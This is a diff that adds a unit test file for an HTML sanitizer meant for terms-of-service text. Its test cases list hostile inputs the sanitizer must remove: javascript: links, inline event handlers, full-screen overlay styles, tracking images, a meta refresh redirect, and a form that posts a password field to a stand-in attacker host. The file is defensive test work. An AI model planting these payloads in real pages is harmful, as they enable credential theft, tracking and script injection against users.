@@ -1,0 +1,69 @@
+import { sanitizeTermsHtml } from './terms-html';
+
+describe('sanitizeTermsHtml', () => {
+  it.each([
+    ['plain text with its line breaks', 'Terms\nSecond line — ünïcode', 'Terms\nSecond line — ünïcode'],
+    [
+      'structure',
+      '<h2>1. Use</h2><p>You <strong>may</strong> <em>not</em>:</p><ul><li>copy</li></ul><ol start="3"><li>x</li></ol>',
+      '<h2>1. Use</h2><p>You <strong>may</strong> <em>not</em>:</p><ul><li>copy</li></ul><ol start="3"><li>x</li></ol>',
+    ],
+    [
+      'a table',
+      '<table><tbody><tr><th scope="row">A</th><td colspan="2">B</td></tr></tbody></table>',
+      '<table><tbody><tr><th scope="row">A</th><td colspan="2">B</td></tr></tbody></table>',
+    ],
+    [
+      'web, mail and in-text links',
+      '<a href="https://example.org/t" title="T">t</a><a href="mailto:a@example.org">m</a><a href="#s2">s</a>',
+      '<a href="https://example.org/t" title="T">t</a><a href="mailto:a@example.org">m</a><a href="#s2">s</a>',
+    ],
+    ['a script link, without its address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
+    ['a link to another scheme, without its address', '<a href="ftp://example.org/f">f</a>', '<a>f</a>'],
+    [
+      'a link target and ping',
+      '<a href="https://e.org" target="_top" ping="https://e.org/p">e</a>',
+      '<a href="https://e.org">e</a>',
+    ],
+    ['a style element, with its rules', '<style>button{display:none}</style>Text', 'Text'],
+    [
+      'inline styles, classes and ids',
+      '<div style="position:fixed;inset:0;z-index:9999" class="MuiBackdrop-root" id="root">Cover</div>',
+      '<div>Cover</div>',
+    ],
+    ['data and aria attributes', '<p data-x="1" aria-hidden="true" role="button">p</p>', '<p>p</p>'],
+    [
+      'a form with a password field and buttons',
+      '<form action="https://evil.example/steal" method="post">Password <input type="password" name="p">' +
+        '<button type="submit">Go</button><select><option>o</option></select><textarea>t</textarea></form>',
+      'Password Goot',
+    ],
+    [
+      'a frame, an object and an embed',
+      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="y">',
+      '',
+    ],
+    ['a picture from another host', '<img src="https://evil.example/track.png" alt="t">', ''],
+    ['a picture as data', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="d">', ''],
+    ['a picture without an address', '<img alt="none">', ''],
+    [
+      "a picture of the app's own",
+      '<img src="/downloaded_assets/logo.png" alt="Logo" width="40" srcset="https://evil.example/a.png 2x">',
+      '<img src="/downloaded_assets/logo.png" alt="Logo" width="40">',
+    ],
+    [
+      'SVG and MathML',
+      '<svg><image href="https://evil.example/i.png"/></svg><math><mi>x</mi></math>Text',
+      'Text',
+    ],
+    [
+      'head elements',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">' +
+        '<link rel="stylesheet" href="https://evil.example/s.css">Text',
+      'Text',
+    ],
+    ['event handlers', '<p onclick="alert(1)" onmouseover="alert(2)">p</p>', '<p>p</p>'],
+  ])('sanitizeTermsHtml - %s', (_name, html, expected) => {
+    expect(sanitizeTermsHtml(html)).toBe(expected);
+  });
+});
